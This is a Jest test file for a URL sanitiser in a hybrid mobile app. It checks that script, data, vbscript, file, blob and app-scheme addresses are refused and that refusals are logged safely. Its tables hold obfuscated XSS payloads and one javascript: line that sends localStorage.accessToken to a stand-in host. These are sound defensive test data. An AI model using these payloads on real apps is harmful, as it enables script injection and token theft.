/*
 * Pins down which server texts turn into an address the app opens, which count as having a scheme,
 * and what a refused one leaves in the log. The functions are pure, so the tests are tables of
 * input and expected result, with the app's own address passed in as the base.
 */
import { namesScheme, openableAddress, refusedAddressForLog } from './h5-address';

/**
 * The base is a page inside a folder: `yearReport/` replaces `page1` and lands under
 * `/tabs/tab3/`, while a path with a leading slash starts again at the origin.
 */
const APP = 'http://127.0.0.1:8100/tabs/tab3/page1';

describe('openableAddress', () => {
  // The raw column is `unknown` because non-text values must be refused too. The blob row contains
  // an http address, yet `URL` reports its protocol as `blob:`, so it yields undefined.
  it.each<[string, unknown, string | undefined]>([
    ['an https address', 'https://h5.tarvik.example/app/#/list?a=1', 'https://h5.tarvik.example/app/#/list?a=1'],
    ['an http address in capitals, with blanks around', '  HTTP://h5.tarvik.example/x  ', 'http://h5.tarvik.example/x'],
    ['a path of the app', '/h5/bridge-demo.html', 'http://127.0.0.1:8100/h5/bridge-demo.html'],
    ['a path relative to the page', 'yearReport/', 'http://127.0.0.1:8100/tabs/tab3/yearReport/'],
    ['a script address', 'javascript:alert(1)', undefined],
    ['a script address in mixed case with leading blanks', ' \t JaVaScRiPt:alert(document.cookie)', undefined],
    ['a script address with a tab inside the scheme', 'java\tscript:alert(1)', undefined],
    ['a script address with a line break inside the scheme', 'java\nscript:alert(1)', undefined],
    ['a script address led by control characters', '\u0001\u001fjavascript:alert(1)', undefined],
    ['a script address that names http', 'javascript:alert("http://x")//http', undefined],
    ['a data address', 'data:text/html,<script>alert(1)</script>', undefined],
    ['a vbscript address', 'vbscript:msgbox(1)', undefined],
    ['a blob address', 'blob:http://127.0.0.1:8100/0f0e', undefined],
    ['a file address', 'file:///etc/passwd', undefined],
    ['an app-scheme address', 'weixin://dl/business', undefined],
    ['an address without host', 'http://', undefined],
    ['blanks only', '   ', undefined],
    ['an empty text', '', undefined],
    ['a number', 42, undefined],
    ['nothing', null, undefined],
  ])('%s', (_, raw, expected) => expect(openableAddress(raw, APP)).toBe(expected));

  it('resolves a path against the app address whatever its scheme, as on an iPhone', () => {
    // The result is not http(s), but a text without a scheme of its own skips the protocol check
    // and takes over the scheme of the base.
    expect(openableAddress('/h5/a.html', 'capacitor://localhost/tabs')).toBe('capacitor://localhost/h5/a.html');
    expect(openableAddress('javascript:alert(1)', 'capacitor://localhost/tabs')).toBeUndefined();
  });
});

describe('namesScheme', () => {
  it.each<[string, boolean]>([
    ['https://h5.example/a', true],
    ['  javascript:alert(1)', true],
    ['/message-list', false],
    ['message-list?from=http://x', false],
    ['', false],
  ])('%j: %s', (raw, expected) => expect(namesScheme(raw)).toBe(expected));
});

describe('refusedAddressForLog', () => {
  // `URL` lowercases the scheme, so ` DATA:` is logged as `data:`; a value that is not text is
  // logged as its type name.
  it.each<[unknown, string]>([
    ['javascript:fetch("//x?t="+localStorage.accessToken)', 'javascript:'],
    [' DATA:text/html,secret', 'data:'],
    ['no address at all', '无协议'],
    [{ url: 'x' }, 'object'],
  ])('%j is logged as %j', (raw, expected) => expect(refusedAddressForLog(raw)).toBe(expected));
});
